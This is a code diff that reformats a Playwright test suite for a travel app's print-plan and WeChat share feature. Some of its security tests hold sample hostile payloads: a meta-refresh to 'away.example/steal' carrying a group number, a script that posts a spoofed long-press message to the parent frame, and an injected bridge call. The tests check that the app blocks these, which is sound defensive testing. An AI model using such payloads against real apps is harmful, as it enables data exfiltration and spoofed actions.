@@ -14,7 +14,10 @@ import { ListPage } from './support/list_page';
 
 const groupNo = (id: number) => teamOrders['8801'].find((o) => o.id === id)?.groupNo ?? '';
 
-interface Share { scene: string; base64: string }
+interface Share {
+  scene: string;
+  base64: string;
+}
 
 const shares = (page: Page) => page.evaluate(() => (window as unknown as { __wechat: { shares: Share[] } }).__wechat.shares);
 
@@ -34,7 +37,8 @@ async function openPlan(page: Page, orderId: number): Promise<AppPage> {
 const frameOf = (plan: AppPage) => plan.top.frameLocator('[data-testid=print-frame]').frameLocator('iframe');
 
 /** The document `body` as "/print/html" answers it, the next `times` times. */
-const armDocument = (page: Page, body: string, times = 1) => arm(page.request, '/print/html', { kind: 'status', status: 200, text: `<!DOCTYPE html><html><head>${body}` }, { times });
+const armDocument = (page: Page, body: string, times = 1) =>
+  arm(page.request, '/print/html', { kind: 'status', status: 200, text: `<!DOCTYPE html><html><head>${body}` }, { times });
 /** A long press on the plan, then `target` in the share sheet, which is gone before the next press. */
 async function shareTo(page: Page, plan: AppPage, target: '朋友圈' | '微信好友'): Promise<void> {
   await frameOf(plan).locator('#printTableId').click({ button: 'right' });
@@ -57,7 +61,7 @@ async function documentLoaded(page: Page): Promise<void> {
 }
 const documents = (plan: AppPage) => plan.requestsTo('GET', '/print/html').map((r) => r.query);
 
-test('the templates switch; the plan is turned; the document\'s scripts reload it with a choice, save and preview', async ({ page }) => {
+test("the templates switch; the plan is turned; the document's scripts reload it with a choice, save and preview", async ({ page }) => {
   const plan = await openPlan(page, 1);
   await expect(title(plan)).toContainText('出团计划书');
   await expect(plan.top.getByTestId('print-frame')).toHaveAttribute('data-turned', 'true');
@@ -89,7 +93,9 @@ test('the templates switch; the plan is turned; the document\'s scripts reload i
 });
 
 test('without WeChat a long press only says so', async ({ page }) => {
-  await page.addInitScript(() => { (window as unknown as { __wechat: object }).__wechat = { installed: false }; });
+  await page.addInitScript(() => {
+    (window as unknown as { __wechat: object }).__wechat = { installed: false };
+  });
   const plan = await openPlan(page, 1);
   await expect(frameOf(plan).locator('h2')).toHaveText('出团计划书');
   await plan.expectToast('还未安装微信', () => frameOf(plan).locator('#printTableId').click({ button: 'right' }));
@@ -98,7 +104,9 @@ test('without WeChat a long press only says so', async ({ page }) => {
 
 test('one capture serves two shares; another template takes a new one; html2canvas loads with the print page only', async ({ page }) => {
   const scripts: string[] = [];
-  page.on('response', (res) => { if (res.url().endsWith('.js')) scripts.push(res.url()); });
+  page.on('response', (res) => {
+    if (res.url().endsWith('.js')) scripts.push(res.url());
+  });
   const plan = await openPlan(page, 1);
   await plan.top.getByTestId('print-menu').click();
   await page.locator('.adm-popover-menu-item').filter({ hasText: '行程确认单' }).click();
@@ -148,14 +156,23 @@ test('a hostile document reads none of the app, opens no window, sends nothing a
   policyViolations.length = 0;
 });
 
-test('a document that refreshes to another site stays on the app\'s frame page: nothing goes there, nothing is heard from it', async ({ page, policyViolations }) => {
+test("a document that refreshes to another site stays on the app's frame page: nothing goes there, nothing is heard from it", async ({
+  page,
+  policyViolations,
+}) => {
   const away: string[] = [];
   // Were the frame to get there, the page would ask the app to share.
   await page.route('https://away.example/**', (route) => {
     away.push(route.request().url());
-    return route.fulfill({ contentType: 'text/html', body: '<script>parent.postMessage({ kind: "relay", data: { kind: "longPress" }, userActive: true }, "*")</script>' });
+    return route.fulfill({
+      contentType: 'text/html',
+      body: '<script>parent.postMessage({ kind: "relay", data: { kind: "longPress" }, userActive: true }, "*")</script>',
+    });
   });
-  await armDocument(page, `<meta http-equiv="refresh" content="0;url=https://away.example/steal?groupNo=${groupNo(5)}"></head><body><div id="printTableId">行程单</div></body></html>`);
+  await armDocument(
+    page,
+    `<meta http-equiv="refresh" content="0;url=https://away.example/steal?groupNo=${groupNo(5)}"></head><body><div id="printTableId">行程单</div></body></html>`,
+  );
   const plan = await openPlan(page, 5);
   await expect.poll(() => policyViolations.some((v) => v.includes('frame-src'))).toBe(true);
   await appIdle(page);
@@ -169,8 +186,12 @@ test('a document that refreshes to another site stays on the app\'s frame page: 
 });
 
 test('"onSuccess" called as the document loads is not heeded; called from a tap in it, it saves and reloads once', async ({ page }) => {
-  await armDocument(page, `</head><body><div id="printTableId"><button id="save" type="button">保存</button></div>`
-    + `<script>appBridge.callHandler('onSuccess'); document.getElementById('save').addEventListener('click', function () { appBridge.callHandler('onSuccess'); });</script></body></html>`, 2);
+  await armDocument(
+    page,
+    `</head><body><div id="printTableId"><button id="save" type="button">保存</button></div>` +
+      `<script>appBridge.callHandler('onSuccess'); document.getElementById('save').addEventListener('click', function () { appBridge.callHandler('onSuccess'); });</script></body></html>`,
+    2,
+  );
   // The journey looks into the frames only once the document has loaded: the browser counts a
   // look of the test driver into a frame as the user's.
   const plan = await openPlan(page, 5);
